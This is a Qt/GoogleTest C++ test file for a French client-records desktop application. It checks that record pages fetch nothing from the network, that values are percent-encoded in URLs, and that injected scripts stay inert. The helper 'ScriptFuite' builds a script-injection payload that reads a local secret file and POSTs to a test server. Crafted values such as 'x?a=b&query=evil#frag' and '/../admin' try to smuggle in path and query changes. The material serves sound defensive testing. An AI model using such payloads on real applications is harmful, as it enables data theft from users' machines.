// What a record's content can reach, in the running demo: a "Fiche web" page shows with
// nothing fetched from the network, and the client's buttons and the grid's URL function send
// what the address needs and nothing more (the town encoded for "Plan", a database's server
// and base only); a local page a row's values name is a record page.
#include "app/frmMain.h"
#include "controls/navigateur/ControlWebBrowser.h"
#include "controls/navigateur/frmWeb.h"
#include "core/Codec.h"
#include "documents/ControlHTML.h"
#include "documents/frmHTML.h"
#include "grid/ControlTableur.h"
#include "grid/liaison/frmEditTableFils.h"
#include "platform/grille/GrilleFlex.h"
#include "platform/navigateur/Navigateur.h"
#include "recordform/ControlInfo.h"
#include "recordform/frmEditOnglets.h"
#include "tests/app/EssaiAppli.h"
#include "tests/support/Ecran.h"
#include "tests/support/EcranPage.h"
#include "tests/support/ServeurTemoin.h"

#include <QDir>
#include <QFile>
#include <QPushButton>
#include <QSignalSpy>
#include <QTcpServer>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>
#include <QUrl>
#include <QWebEngineNavigationRequest>
#include <QWebEnginePage>
#include <QWebEngineView>
#include <functional>
#include <gtest/gtest.h>

namespace {

class PagesFichesDemo : public EssaiAppli::DossierAppli {
protected:
    void SetUp() override {
        DossierAppli::SetUp();
        ASSERT_TRUE(temoin.Erreur().isEmpty()) << temoin.Erreur().toStdString();
        ASSERT_TRUE(appli.CopieDossier(QStringLiteral(QV_SOURCE_DIR "/demo")));
        Repondeur().Vide();
    }
    // A file of the copy with a text replaced.
    void Remplace(const QString& nom, const QString& avant, const QString& apres) {
        QFile f(appli.Local() + '/' + nom);
        ASSERT_TRUE(f.open(QIODevice::ReadOnly));
        QString texte = Codec::DepuisAnsi(f.readAll());
        f.close();
        ASSERT_TRUE(texte.contains(avant)) << avant.toStdString();
        texte.replace(avant, apres);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
        f.write(Codec::VersAnsi(texte));
    }
    static bool Charge(ControlHTML& c) {
        if (!c.WebBrowser->Titre().isEmpty() && !c.WebBrowser->Titre().startsWith("qv-fiche")) return true;
        QSignalSpy fin(&c, &ControlHTML::FinAffichagePage);
        return fin.wait(20000);
    }
    // The text of the document shown, once it has loaded (read outside the page's own world,
    // where its scripts would run).
    static QString TexteAffiche(Navigateur& n) {
        auto texte = std::make_shared<QString>();
        (void)QTest::qWaitFor(
            [&] {
                auto lu = std::make_shared<bool>(false);
                n.Vue()->page()->runJavaScript(
                    "document.readyState=='complete'&&document.documentElement?document.documentElement.textContent:''",
                    1, [texte, lu](const QVariant& v) {
                        *texte = v.toString();
                        *lu = true;
                    });
                (void)QTest::qWaitFor([&] { return *lu; }, DelaiAttente);
                return !texte->isEmpty();
            },
            DelaiAttente);
        return *texte;
    }
    static QString TitrePage(Navigateur& n) {
        return Ecran::EvaluePage(*n.Vue(), "document.title").value_or(QVariant()).toString();
    }
    // The client's window of "Fiches clients", opened by a double click on its row; action
    // runs in it, then "Quitter" closes it.
    static void DansFiche(frmMain& f, const QString& client, const std::function<void(frmEditOnglets&)>& action) {
        ASSERT_TRUE(EssaiAppli::OuvreTable(f, "FichesClients"));
        ControlTableur& clients = *f.ControlTableur1;
        const int r = Ligne(clients, "Nom", client);
        ASSERT_GT(r, 0) << client.toStdString();
        EssaiAppli::QuandOnglets([&](frmEditOnglets& w) {
            action(w);
            Ecran::Clique(w.Quitter);
        });
        Ecran::DoubleCliqueCellule(*clients.FlexGrid, r, clients.G_Table->ListeAttribut.Item("Nom")->indice);
    }
    static int Ligne(ControlTableur& t, const QString& champ, const QString& valeur) {
        for (int r = 1; r < t.FlexGrid->Rows(); ++r)
            if (t.FlexGrid->TextMatrix(r, t.G_Table->ListeAttribut.Item(champ)->indice) == valeur) return r;
        return -1;
    }
    // A script that would read a file outside the application folder (it holds "SECRET-LOCAL")
    // into the page's title, then call the server.
    QString ScriptFuite() {
        QFile f(ailleurs.path() + "/secret.txt");
        EXPECT_TRUE(f.open(QIODevice::WriteOnly));
        f.write("SECRET-LOCAL");
        return "<script>document.title='PWNED';try{var x=new XMLHttpRequest();x.open('GET','" +
               QUrl::fromLocalFile(f.fileName()).toString() +
               "',false);x.send();document.title=x.responseText;}catch(e){}fetch('" + temoin.Adresse() +
               "fuite',{method:'POST',mode:'no-cors'});</script>";
    }
    // "Clients" opened, then the row of that client clicked; its grid.
    static ControlTableur* ChoisitClient(frmMain& f, const QString& client) {
        if (!EssaiAppli::OuvreTable(f, "Clients")) return nullptr;
        ControlTableur& grille = *f.ControlTableur1;
        const int r = Ligne(grille, "Nom", client);
        if (r < 0) return nullptr;
        Ecran::CliqueCellule(*grille.FlexGrid, r, EssaiAppli::PremiereColonneVisible(*grille.FlexGrid));
        return &grille;
    }
    ServeurTemoin temoin;
    QTemporaryDir ailleurs;
};

// A new "Fiche web" page, made from a template that names the network everywhere a page
// can: shown as a record page, its own "data:" picture only; the server hears nothing.
TEST_F(PagesFichesDemo, ARecordPageReachesNoServer) {
    const QString a = temoin.Adresse();
    appli.Ecrit("vide.htm", ("<html><head><title>Fiche</title><link rel='stylesheet' href='" + a + "style.css'>"
                             "<script src='" + a + "s.js'></script><meta http-equiv='refresh' content='0;url=" + a +
                             "suite.htm'></head><body style=\"background:url('" + a + "fond.png')\"><img src='" + a +
                             "x.png'><iframe src='" + a + "cadre.htm'></iframe><object data='" + a + "o.svg'></object>"
                             "<img id='d' src='data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw=='>"
                             "<a id='l' href='" + a + "lien.htm'>lien</a></body></html>")
                                .toUtf8());
    QString titre;
    bool fiche = false;
    QStringList recues{"-"};
    ASSERT_EQ(LanceSansConnexion([&](frmMain& f) {
                  ASSERT_TRUE(EssaiAppli::OuvreTable(f, "Clients"));
                  ControlTableur& grille = *f.ControlTableur1;
                  // A client without a page yet.
                  const int r = Ligne(grille, "Nom", "Garage Moreau");
                  ASSERT_GT(r, 0);
                  ASSERT_EQ(grille.FlexGrid->TextMatrix(r, grille.G_Table->ListeAttribut.Item("PageWeb")->indice), "");
                  QuandModale<frmHTML>(&f, [&](frmHTML& h) {
                      EXPECT_TRUE(Charge(*h.Page));
                      fiche = h.Page->WebBrowser->EstModeFiche();
                      titre = h.Page->WebBrowser->Titre();
                      // Its link clicked too, as a user would: the page tries to follow it.
                      QWebEngineView& vue = *h.Page->WebBrowser->Vue();
                      QStringList suivis;
                      QObject::connect(vue.page(), &QWebEnginePage::navigationRequested,
                                       [&](QWebEngineNavigationRequest& n) { suivis << n.url().toString(); });
                      EXPECT_TRUE(Ecran::CliquePage(vue, "#l"));
                      EXPECT_TRUE(QTest::qWaitFor([&] { return suivis.contains(a + "lien.htm"); }, DelaiAttente))
                          << suivis.join(' ').toStdString();
                      EXPECT_TRUE(Ecran::AttendPageChargee(vue));
                      Ecran::Clique(h.Quitter);
                  });
                  Ecran::CliqueCellule(*grille.FlexGrid, r, grille.G_Table->ListeAttribut.Item("PageWeb")->indice);
                  recues = temoin.Requetes();
              }),
              0);
    EXPECT_TRUE(fiche);
    EXPECT_EQ(titre, "Fiche");
    EXPECT_TRUE(recues.isEmpty()) << recues.join(' ').toStdString();
}

// "Fiches clients", a client's window: "Plan" hands the browser the town percent-encoded
// in the query, and a button naming the database sends its server and base only.
TEST_F(PagesFichesDemo, TheClientsButtonsSendEncodedValuesAndNoLogin) {
    ASSERT_FALSE(QStandardPaths::findExecutable("xdg-open").isEmpty()) << "xdg-open is missing (package xdg-utils)";
    Remplace("Donnees/Clients.txt", "\t38000\tGrenoble\t", QString::fromUtf8("\t38000\tLyon & Co #2 été\t"));
    Remplace("BD2.bd2", "INTERNET|https://www.openstreetmap.org/search?query=[Ville]|OUI\r\n",
             "INTERNET|https://www.openstreetmap.org/search?query=[Ville]|OUI\r\nBOUTON\tA_LA_SUITE\tBase\tINTERNET|" +
                 temoin.Adresse() + "base.php?_PARAMS_BD_INTRANET&nom=[Nom]|NON\r\n");
    Remplace("ParamInt.dat", "PASSWORD_SQL\t\r\n", "PASSWORD_SQL\tsecret9\r\n");
    // A browser of the test's own, known to the desktop through its handler file.
    const QString trace = appli.Local() + "/navigateur.txt";
    const QString script = appli.Local() + "/navigateur.sh";
    appli.Ecrit("navigateur.sh", ("#!/bin/sh\nprintf '%s\\n' \"$1\" >> '" + trace + "'\n").toUtf8());
    QFile(script).setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    appli.Ecrit("xdg/donnees/applications/qv-navigateur.desktop",
                ("[Desktop Entry]\nType=Application\nName=Navigateur\nExec=" + script +
                 " %u\nMimeType=x-scheme-handler/http;x-scheme-handler/https;\n")
                    .toUtf8());
    appli.Ecrit("xdg/config/mimeapps.list", "[Default Applications]\nx-scheme-handler/http=qv-navigateur.desktop\n"
                                            "x-scheme-handler/https=qv-navigateur.desktop\n");
    Variable donnees("XDG_DATA_HOME", QFile::encodeName(appli.Local() + "/xdg/donnees"));
    Variable config("XDG_CONFIG_HOME", QFile::encodeName(appli.Local() + "/xdg/config"));
    Variable navigateur("BROWSER", QFile::encodeName(script));
    Variable bureau("XDG_CURRENT_DESKTOP", "X-Generic");
    QStringList requetes;
    bool page_web = false;
    ASSERT_EQ(LanceSansConnexion([&](frmMain& f) {
                  DansFiche(f, "Garage Moreau", [&](frmEditOnglets& w) {
                      ControlInfo& fiche = *w.ControlInfo;
                      Ecran::Clique(EssaiAppli::BoutonFiche(fiche, "Plan"));
                      QuandModale<frmWeb>(&w, [&](frmWeb& web) {
                          page_web = true;
                          (void)QTest::qWaitFor(
                              [&] {
                                  requetes = temoin.Recues().filter("/base.php");
                                  return !requetes.isEmpty();
                              },
                              DelaiAttente);
                          web.reject();
                      });
                      Ecran::Clique(EssaiAppli::BoutonFiche(fiche, "Base"));
                  });
              }),
              0);
    QStringList ouvertes;
    (void)QTest::qWaitFor(
        [&] {
            QFile lu(trace);
            if (lu.open(QIODevice::ReadOnly)) ouvertes = QString::fromUtf8(lu.readAll()).split('\n', Qt::SkipEmptyParts);
            return !ouvertes.isEmpty();
        },
        DelaiAttente);
    EXPECT_EQ(ouvertes.join(' ').toStdString(),
              "https://www.openstreetmap.org/search?query=Lyon%20%26%20Co%20%232%20%C3%A9t%C3%A9");
    EXPECT_TRUE(page_web);
    ASSERT_EQ(requetes.size(), 1) << requetes.join(' ').toStdString();
    // The window asks afresh with the time ("&HR="); no login, no password.
    EXPECT_TRUE(requetes[0].startsWith("GET /base.php?SERVEUR_SQL=127.0.0.1%3A3307&BASE_SQL=demo&nom=Garage%20Moreau&HR="))
        << requetes[0].toStdString();
    for (const char* secret : {"LOGIN", "PASSWORD", "secret9"}) EXPECT_FALSE(requetes[0].contains(secret)) << secret;
    EXPECT_TRUE(Repondeur().appels.isEmpty()) << Repondeur().Textes().join('|').toStdString();
}

// A client's button whose address takes the town in its path and in its query: whatever the
// town holds ("?", "#", "&", "%", "/.."), it stays one path segment and one query value, and
// the rest of the address, the database's server and base with it, is the button's own.
TEST_F(PagesFichesDemo, AValueInTheAddressStaysInItsPlace) {
    Remplace("BD2.bd2", "INTERNET|https://www.openstreetmap.org/search?query=[Ville]|OUI\r\n",
             "INTERNET|https://www.openstreetmap.org/search?query=[Ville]|OUI\r\nBOUTON\tA_LA_SUITE\tFiche\tINTERNET|" +
                 temoin.Adresse() + "fiche/[Ville]/voir.php?_PARAMS_BD_INTRANET&ville=[Ville]|NON\r\n");
    const struct {
        QString client, avant, ville, code;
    } cas[] = {
        {"Boulangerie Lemaire", "12 rue des Lilas\t69003\tLyon\t", "x?a=b&query=evil#frag", "x%3Fa%3Db%26query%3Devil%23frag"},
        {"Garage Moreau", QString::fromUtf8("5 avenue Jean Jaurès\t38000\tGrenoble\t"), "100% /../admin",
         "100%25%20%2F..%2Fadmin"},
        {"Cabinet Dufresne", "28 place Bellecour\t69002\tLyon\t", "a&b=c#d", "a%26b%3Dc%23d"},
        {QString::fromUtf8("Hôtel du Lac"), QString::fromUtf8("3 quai du Rhône\t74000\tAnnecy\t"),
         QString::fromUtf8("Saint-Étienne/2"), "Saint-%C3%89tienne%2F2"},
    };
    for (const auto& c : cas) Remplace("Donnees/Clients.txt", c.avant, c.avant.section('\t', 0, 1) + '\t' + c.ville + '\t');
    QStringList requetes;
    ASSERT_EQ(LanceSansConnexion([&](frmMain& f) {
                  for (const auto& c : cas)
                      DansFiche(f, c.client, [&](frmEditOnglets& w) {
                          QuandModale<frmWeb>(&w, [&](frmWeb& web) {
                              const qsizetype avant = requetes.size();
                              (void)QTest::qWaitFor(
                                  [&] {
                                      requetes = temoin.Recues().filter("/fiche/");
                                      return requetes.size() != avant;
                                  },
                                  DelaiAttente);
                              web.reject();
                          });
                          Ecran::Clique(EssaiAppli::BoutonFiche(*w.ControlInfo, "Fiche"));
                      });
              }),
              0);
    ASSERT_EQ(requetes.size(), std::size(cas)) << requetes.join('\n').toStdString();
    for (qsizetype i = 0; i < requetes.size(); ++i)
        EXPECT_TRUE(requetes[i].startsWith("GET /fiche/" + cas[i].code + "/voir.php?SERVEUR_SQL=127.0.0.1%3A3307&BASE_SQL=demo&ville=" +
                                           cas[i].code + "&HR="))
            << cas[i].ville.toStdString() << "\n" << requetes[i].toStdString();
    EXPECT_TRUE(Repondeur().appels.isEmpty()) << Repondeur().Textes().join('|').toStdString();
}

// Documents of other kinds made by a client's button from a template (GENE_FICHIER), a value
// of the client a script that would read a local file and call a server: the value is text of
// the document's kind, and the document shows as a record page, where nothing runs, nothing is
// read beyond the application folder and the server hears nothing.
TEST_F(PagesFichesDemo, DocumentsOfEveryKindMadeFromARecordRunNothingAndReachNothing) {
    const QString script = ScriptFuite();
    // Each kind takes its value from a hidden field of its own, closing the element it stands in.
    struct Cas {
        QString extension, champ, modele, valeur, ecrit;
    };
    const Cas cas[] = {
        {".SVG", "VSvg", "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"600\" height=\"80\"><title>Fiche</title>"
                            "<text x=\"10\" y=\"40\">_VALEUR</text></svg>", "</text>" + script + "<text>", "&lt;/text&gt;&lt;script&gt;"},
        {".XML", "VXml", "<?xml version=\"1.0\"?><fiche><nom>_VALEUR</nom></fiche>",
         "</nom><script xmlns=\"http://www.w3.org/1999/xhtml\">" + script.mid(8) + "<nom>", "&lt;/nom&gt;&lt;script "},
        {".XHTML", "VXhtml", "<html xmlns=\"http://www.w3.org/1999/xhtml\"><head><title>Fiche</title></head><body>"
                            "<p>_VALEUR</p></body></html>", "</p>" + script + "<p>", "&lt;/p&gt;&lt;script&gt;"},
        {".TXT", "VTxt", "Client : _VALEUR", "</text>" + script, "</text><script>"},
    };
    // Two buttons after the address's, two after the account's: each line fits the form.
    QString boutons[2], champs, entete, valeurs;
    for (const Cas& c : cas) {
        appli.Ecrit("Donnees/Documents/D0000352" + c.extension.toLower(), c.modele.toUtf8());
        boutons[(&c - cas) / 2] += "BOUTON\tA_LA_SUITE\tDocument " + c.extension.mid(1) +
                                   "\tGENE_FICHIER:Modeles;Document;" + c.extension + ":" + c.champ +
                                   ">_VALEUR:DEFAUT\\Fiche\r\n";
        champs += "ATTRIBUT\t" + c.champ + "\t" + c.champ + "\tCHAINE\t300\r\nVISIBLE\tNON\r\n";
        entete += "\t" + c.champ;
        valeurs += "\t" + c.valeur;
    }
    Remplace("BD2.bd2", "INTERNET|https://www.openstreetmap.org/search?query=[Ville]|OUI\r\n",
             "INTERNET|https://www.openstreetmap.org/search?query=[Ville]|OUI\r\n" + boutons[0]);
    Remplace("BD2.bd2", "IS_MOT_CLE\tNON\r\nLARGEUR_COLONNE\t18\r\nBOUTON\tA_LA_SUITE\tAllouer un compte\tALLOUE_CPTE_COMPTA:NomPrenom:ComptA\r\n",
             "IS_MOT_CLE\tNON\r\nLARGEUR_COLONNE\t18\r\nBOUTON\tA_LA_SUITE\tAllouer un compte\tALLOUE_CPTE_COMPTA:NomPrenom:ComptA\r\n" +
                 boutons[1]);
    Remplace("BD2.bd2", "FAIRE_APRES_CREATION\tCOPIE_DOSSIER:Modeles", champs + "FAIRE_APRES_CREATION\tCOPIE_DOSSIER:Modeles");
    Remplace("Donnees/Clients.txt", "\tFactures\r\n", "\tFactures" + entete + "\r\n");
    Remplace("Donnees/Clients.txt", "\t04 76 45 67 90\t65280\t\t\r\n", "\t04 76 45 67 90\t65280\t\t" + valeurs + "\r\n");
    struct Vu {
        bool fiche = false;
        QString titre, texte;
    };
    QList<Vu> vus;
    QStringList recues{"-"};
    ASSERT_EQ(LanceSansConnexion([&](frmMain& f) {
                  DansFiche(f, "Garage Moreau", [&](frmEditOnglets& w) {
                      ControlInfo& fiche = *w.ControlInfo;
                      for (const Cas& c : cas) {
                          QuandModale<frmEditTableFils>(&w, [](frmEditTableFils& choix) {
                              GrilleFlex& g = *choix.Tableur->FlexGrid;
                              for (int l = 1; l < g.Rows(); ++l)
                                  for (int k = 0; k < g.Cols(); ++k)
                                      if (g.TextMatrix(l, k) == "0000352") {
                                          Ecran::CliqueCellule(g, l, EssaiAppli::PremiereColonneVisible(g));
                                          Ecran::Clique(choix.Valider);
                                          return;
                                      }
                              ADD_FAILURE() << "pas de modèle 0000352";
                              Ecran::Clique(choix.Quitter);
                          });
                          QuandModale<frmHTML>(&w, [&](frmHTML& h) {
                              Navigateur& n = *h.Page->WebBrowser;
                              Vu vu;
                              vu.fiche = n.EstModeFiche();
                              vu.texte = TexteAffiche(n);
                              // A script of the page would have run by the end of its load: its
                              // title as the page holds it.
                              vu.titre = TitrePage(n);
                              vus << vu;
                              h.close();
                          });
                          QPushButton* b = EssaiAppli::BoutonFiche(fiche, "Document " + c.extension.mid(1));
                          ASSERT_TRUE(b) << c.extension.toStdString();
                          Ecran::Clique(b);
                      }
                  });
                  recues = temoin.Requetes();
              }),
              0);
    ASSERT_EQ(vus.size(), std::size(cas)) << Repondeur().Textes().join('|').toStdString();
    for (qsizetype i = 0; i < vus.size(); ++i) {
        const Cas& c = cas[i];
        const QString ecrit = Lit("DEFAUT\\Fiche" + c.extension.toLower());
        EXPECT_TRUE(ecrit.contains(c.ecrit)) << c.extension.toStdString() << "\n" << ecrit.toStdString();
        EXPECT_TRUE(vus[i].fiche) << c.extension.toStdString();
        // The value shows as the text it is; no script of it ran.
        EXPECT_TRUE(vus[i].texte.contains("document.title='PWNED'")) << c.extension.toStdString() << "\n"
                                                                     << vus[i].texte.toStdString();
        EXPECT_NE(vus[i].titre, "PWNED") << c.extension.toStdString();
        EXPECT_FALSE(vus[i].titre.contains("SECRET") || vus[i].texte.contains("SECRET")) << c.extension.toStdString();
    }
    EXPECT_TRUE(recues.isEmpty()) << recues.join(' ').toStdString();
    EXPECT_TRUE(Repondeur().appels.isEmpty()) << Repondeur().Textes().join('|').toStdString();
}

// The grid's URL function on a local page named by the client's town: a town that leads to a
// record's own page, whose script would read a file outside the application folder and call a
// server, shows that page as a record page, where nothing runs and the server hears nothing.
TEST_F(PagesFichesDemo, AGridPageNamedByARowShowsAsARecordPage) {
    appli.Ecrit("Donnees/Documents/D0001271.htm", ("<html><head><title>Boulangerie Lemaire</title></head><body><h1>Fiche "
                                                   "Lemaire</h1>" + ScriptFuite() + "</body></html>")
                                                      .toUtf8());
    Remplace("BD2.bd2", "FONCTION\tAUTRE\tAide\tURL|Aide\\clients.htm\r\n",
             "FONCTION\tAUTRE\tAide\tURL|Aide\\clients.htm\r\nFONCTION\tAUTRE\tPage de la ville\tURL|Aide\\[Ville].htm\r\n");
    Remplace("Donnees/Clients.txt", "\t69003\tLyon\t", "\t69003\t..\\Donnees\\Documents\\D0001271\t");
    bool fiche = false;
    QString titre, texte;
    QStringList recues{"-"};
    ASSERT_EQ(LanceSansConnexion([&](frmMain& f) {
                  ControlTableur* grille = ChoisitClient(f, "Boulangerie Lemaire");
                  ASSERT_TRUE(grille);
                  QuandModale<frmHTML>(&f, [&](frmHTML& h) {
                      Navigateur& n = *h.Page->WebBrowser;
                      fiche = n.EstModeFiche();
                      texte = TexteAffiche(n);
                      // A script of the page would have run by the end of its load: its title as
                      // the page holds it.
                      titre = TitrePage(n);
                      h.close();
                  });
                  EssaiAppli::CliqueFonction(*grille, "URL|Aide\\[Ville].htm");
                  recues = temoin.Requetes();
              }),
              0);
    EXPECT_TRUE(fiche);
    EXPECT_TRUE(texte.contains("Fiche Lemaire")) << texte.toStdString();
    EXPECT_EQ(titre, "Boulangerie Lemaire");
    EXPECT_TRUE(recues.isEmpty()) << recues.join(' ').toStdString();
    EXPECT_TRUE(Repondeur().appels.isEmpty()) << Repondeur().Textes().join('|').toStdString();
}

// The grid's URL function on a web address that takes the town in its path and its query:
// whatever the town holds, it stays one path segment and one query value.
TEST_F(PagesFichesDemo, AValueBeforeTheQueryOfTheGridsAddressStaysOneSegment) {
    Remplace("BD2.bd2", "FONCTION\tAUTRE\tAide\tURL|Aide\\clients.htm\r\n",
             "FONCTION\tAUTRE\tAide\tURL|Aide\\clients.htm\r\nFONCTION\tAUTRE\tPlan\tURL|" + temoin.Adresse() +
                 "g/[Ville]/p?v=[Ville]\r\n");
    Remplace("Donnees/Clients.txt", "\t69003\tLyon\t", "\t69003\tx?a=b&query=evil#\t");
    QStringList requetes;
    ASSERT_EQ(LanceSansConnexion([&](frmMain& f) {
                  ControlTableur* grille = ChoisitClient(f, "Boulangerie Lemaire");
                  ASSERT_TRUE(grille);
                  QuandModale<frmHTML>(&f, [&](frmHTML& h) {
                      (void)QTest::qWaitFor(
                          [&] {
                              requetes = temoin.Recues().filter("/g/");
                              return !requetes.isEmpty();
                          },
                          DelaiAttente);
                      h.close();
                  });
                  EssaiAppli::CliqueFonction(*grille, "URL|" + temoin.Adresse() + "g/[Ville]/p?v=[Ville]");
              }),
              0);
    ASSERT_EQ(requetes.size(), 1) << requetes.join('\n').toStdString();
    EXPECT_TRUE(requetes[0].startsWith("GET /g/x%3Fa%3Db%26query%3Devil%23/p?v=x%3Fa%3Db%26query%3Devil%23&HR="))
        << requetes[0].toStdString();
    EXPECT_TRUE(Repondeur().appels.isEmpty()) << Repondeur().Textes().join('|').toStdString();
}

// A town of exactly "." or "..", where the grid's address and a client's button take it as a
// path segment: browsers read such a segment as a folder, encoded or not, so the address is
// refused, said, and the server hears nothing; three dots are a name like any other and go.
TEST_F(PagesFichesDemo, ADotSegmentOfAValueIsRefusedAndReachesNoOtherPage) {
    Remplace("BD2.bd2", "FONCTION\tAUTRE\tAide\tURL|Aide\\clients.htm\r\n",
             "FONCTION\tAUTRE\tAide\tURL|Aide\\clients.htm\r\nFONCTION\tAUTRE\tPlan\tURL|" + temoin.Adresse() +
                 "g/[Ville]/p?v=[Ville]\r\n");
    Remplace("BD2.bd2", "INTERNET|https://www.openstreetmap.org/search?query=[Ville]|OUI\r\n",
             "INTERNET|https://www.openstreetmap.org/search?query=[Ville]|OUI\r\nBOUTON\tA_LA_SUITE\tFiche\tINTERNET|" +
                 temoin.Adresse() + "fiche/[Ville]/voir.php?ville=[Ville]|NON\r\n");
    const struct {
        QString client, avant, ville;
    } cas[] = {
        {"Boulangerie Lemaire", "\t69003\tLyon\t", ".."},
        {"Garage Moreau", "\t38000\tGrenoble\t", "."},
        {"Cabinet Dufresne", "\t69002\tLyon\t", "..."},
    };
    for (const auto& c : cas) Remplace("Donnees/Clients.txt", c.avant, c.avant.section('\t', 0, 1) + '\t' + c.ville + '\t');
    QStringList recues;
    ASSERT_EQ(LanceSansConnexion([&](frmMain& f) {
                  for (const auto& c : cas) {
                      const bool va = c.ville == "...";
                      // The page of an address that goes shows until the server has its request.
                      const auto attend = [&](const QString& chemin, QDialog& fenetre) {
                          (void)QTest::qWaitFor([&] { return !temoin.Recues().filter(chemin).isEmpty(); }, DelaiAttente);
                          fenetre.reject();
                      };
                      if (va) QuandModale<frmHTML>(&f, [&](frmHTML& h) { attend("/g/", h); });
                      ControlTableur* grille = ChoisitClient(f, c.client);
                      ASSERT_TRUE(grille);
                      EssaiAppli::CliqueFonction(*grille, "URL|" + temoin.Adresse() + "g/[Ville]/p?v=[Ville]");
                      DansFiche(f, c.client, [&](frmEditOnglets& w) {
                          if (va) QuandModale<frmWeb>(&w, [&](frmWeb& web) { attend("/fiche/", web); });
                          Ecran::Clique(EssaiAppli::BoutonFiche(*w.ControlInfo, "Fiche"));
                      });
                  }
                  recues = temoin.Requetes();
              }),
              0);
    // (The browser also asks for the site's icon.)
    recues.removeIf([](const QString& r) { return r.startsWith("GET /favicon.ico "); });
    EXPECT_EQ(recues.size(), 2) << recues.join('\n').toStdString();
    EXPECT_TRUE(recues.value(0).startsWith("GET /g/.../p?v=...&HR=")) << recues.join('\n').toStdString();
    EXPECT_TRUE(recues.value(1).startsWith("GET /fiche/.../voir.php?ville=...&HR=")) << recues.join('\n').toStdString();
    const QString refus = QString::fromUtf8("Adresse refusée : la valeur « %1 » du champ Ville ne peut pas former seule un "
                                            "élément du chemin d'une adresse web (un navigateur y lirait le dossier "
                                            "courant ou le dossier parent).");
    EXPECT_EQ(Repondeur().Textes(), QStringList({refus.arg(".."), refus.arg(".."), refus.arg("."), refus.arg(".")}));
}

// "Plan" to a server of this machine that is not running (a closed port): in place of the
// engine's page, which names a browser's menus, the program's own French page gives the
// address and the cause as text; the town's markup makes no element, and the page holds
// nothing that runs or loads.
TEST_F(PagesFichesDemo, AnAddressThatCannotBeReachedShowsTheProgramsOwnPage) {
    QTcpServer ferme;
    ASSERT_TRUE(ferme.listen(QHostAddress::LocalHost));
    const QString port = QString::number(ferme.serverPort());
    ferme.close();
    Remplace("Donnees/Clients.txt", "\t38000\tGrenoble\t", "\t38000\t<i>Grenoble</i>\t");
    Remplace("BD2.bd2", "INTERNET|https://www.openstreetmap.org/search?query=[Ville]|OUI\r\n",
             "INTERNET|http://127.0.0.1:" + port + "/carte?ville=[Ville]|NON\r\n");
    QString texte, titre, balises, adresse;
    bool terminee = false, ok = true;
    ASSERT_EQ(LanceSansConnexion([&](frmMain& f) {
                  DansFiche(f, "Garage Moreau", [&](frmEditOnglets& w) {
                      QuandModale<frmWeb>(&w, [&](frmWeb& web) {
                          Navigateur& n = *web.ControlWebBrowser1->WebBrowser;
                          QObject::connect(&n, &Navigateur::NavigationTerminee, &web, [&](bool succes) {
                              terminee = true;
                              ok = succes;
                          });
                          (void)QTest::qWaitFor([&] { return TitrePage(n) == "Page inaccessible"; }, DelaiAttente);
                          texte = TexteAffiche(n);
                          titre = TitrePage(n);
                          balises = Ecran::EvaluePage(*n.Vue(), "document.querySelectorAll('i, script, img').length + ' ' + "
                                                                  "document.getElementById('adresse').textContent")
                                        .value_or(QVariant())
                                        .toString();
                          adresse = n.Adresse().toString();
                          const QStringList defauts = Ecran::Defauts(web);
                          EXPECT_TRUE(defauts.isEmpty()) << defauts.join('\n').toStdString();
                          if (const QString dossier = qEnvironmentVariable("QV_ECRAN_IMAGES"); !dossier.isEmpty())
                              web.grab().save(dossier + "/page inaccessible.png");
                          web.reject();
                      });
                      Ecran::Clique(EssaiAppli::BoutonFiche(*w.ControlInfo, "Plan"));
                  });
              }),
              0);
    // The address as it was asked, the town's markup encoded in it.
    const QString attendue = "http://127.0.0.1:" + port + "/carte?ville=%3Ci%3EGrenoble%3C%2Fi%3E";
    EXPECT_EQ(titre.toStdString(), "Page inaccessible");
    EXPECT_TRUE(texte.contains(QString::fromUtf8("La page ") + attendue + QString::fromUtf8(" n'a pas pu être affichée.")))
        << texte.toStdString();
    EXPECT_TRUE(texte.contains(QString::fromUtf8("Cause : le serveur refuse la connexion"))) << texte.toStdString();
    for (const char* moteur : {"Chromium", "chrome", "ERR_", "menu"}) EXPECT_FALSE(texte.contains(moteur)) << moteur;
    // The value's markup is text: no element of it, no script or picture in the page.
    EXPECT_EQ(balises.toStdString(), ("0 " + attendue).toStdString());
    // The host hears of the failure once, and the address stays the one asked.
    EXPECT_TRUE(terminee);
    EXPECT_FALSE(ok);
    EXPECT_TRUE(adresse.startsWith("http://127.0.0.1:" + port + "/carte")) << adresse.toStdString();
}

} // namespace
